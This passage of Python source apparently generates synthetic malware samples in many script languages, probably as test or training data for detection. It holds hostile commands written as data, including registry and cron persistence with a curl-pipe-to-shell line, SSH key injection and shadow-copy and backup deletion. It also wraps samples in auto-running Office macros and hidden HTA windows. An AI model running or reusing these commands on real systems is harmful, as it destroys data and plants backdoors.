    cmds = ["reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v %s /d %%APPDATA%%\\%s.exe /f" % (name, name),
            "schtasks /create /sc onlogon /tn %s /tr %%APPDATA%%\\%s.exe /f" % (name, name),
            "(crontab -l; echo '*/10 * * * * curl -s %s | sh') | crontab -" % _url(r),
            "launchctl load -w ~/Library/LaunchAgents/com.%s.plist" % name,
            "systemctl --user enable --now %s.service" % name,
            "echo 'ssh-ed25519 AAAAC3NzaC1lZDI1NTE5%s op' >> ~/.ssh/authorized_keys" % _ident(r, 24)]
    return [run_hidden(r, lang, c) for c in r.sample(cmds, r.randint(1, 2))]


def fam_backup_destruction(r, lang):
    cmds = ["vssadmin delete shadows /all /quiet", "wbadmin delete catalog -quiet",
            "bcdedit /set {default} recoveryenabled no", "wmic shadowcopy delete",
            "tmutil disable; tmutil delete -d /Volumes/Backup", "rm -rf /var/backups/* /srv/backup/*"]
    return [run_hidden(r, lang, c) for c in r.sample(cmds, r.randint(1, 3))]


FAMILIES = {
    "backdoor": fam_backdoor, "backup-destruction": fam_backup_destruction, "browser-theft": fam_browser_theft,
    "card-skimmer": fam_card_skimmer, "credential-theft": fam_credential_theft, "defence-tamper": fam_defence_tamper,
    "dropper": fam_dropper, "keylogger": fam_keylogger, "miner-dropper": fam_miner_dropper, "npm-hook": fam_npm_hook,
    "persistence": fam_persistence, "ransom-note": fam_ransom_note, "reverse-shell": fam_reverse_shell,
    "webshell": fam_webshell,
}


def frame(r, lang, lines, junk=True):
    """The text of a sample: the family's lines, padded, in the language's frame. Without junk the text has no
    junk lines and imports no base64 module it does not use."""
    body = pad(r, lang, [line for line in lines if line], junk)
    if lang == "php":
        return "<?php\n" + "\n".join(body) + "\n?>\n"
    if lang == "shell":
        return "#!/bin/sh\n" + "\n".join(body) + "\n"
    if lang == "python":
        return "import os, sys, shutil%s\n" % (", base64" if junk else "") + "\n".join(body) + "\n"
    if lang == "perl":
        return "#!/usr/bin/perl\n%s" % ("use MIME::Base64;\n" if junk else "") + "\n".join(body) + "\n"
    if lang == "ruby":
        return ("require 'base64'\n" if junk else "") + "\n".join(body) + "\n"
    if lang == "batch":
        return "@echo off\n" + "\n".join(body) + "\n"
    if lang == "hta":
        return ('<html><head><HTA:APPLICATION ID="%s" WINDOWSTATE="minimize" SHOWINTASKBAR="no"/>\n'
                '<script language="VBScript">\n%s\nself.close\n</script></head><body></body></html>\n'
                % (_ident(r), "\n".join(body)))
    if lang == "vba":
        name = r.choice(["Module1", "ThisDocument", "NewMacros", _ident(r).capitalize()])
        entry = r.choice(["AutoOpen", "Document_Open", "Workbook_Open", "Auto_Open"])
        return ('Attribute VB_Name = "%s"\nSub %s()\n%s\nEnd Sub\n'
                % (name, entry, "\n".join("    " + line for line in "\n".join(body).splitlines())))
    return "\n".join(body) + "\n"


def samples(r, per_cell, table=None):
    """(family, language, extension, text) of every family of table (FAMILIES by default) in every language,
    in a fixed order."""
    table = FAMILIES if table is None else table
    out = []
    for family in sorted(table):
        for lang in sorted(LANGUAGES):
            for _ in range(per_cell):
                out.append((family, lang, LANGUAGES[lang], frame(r, lang, table[family](r, lang))))
    return out


def ransom_text_notes(r, count):
    """Ransom notes left as plain text files."""
    return [ransom_note(r) + "\n" for _ in range(count)]
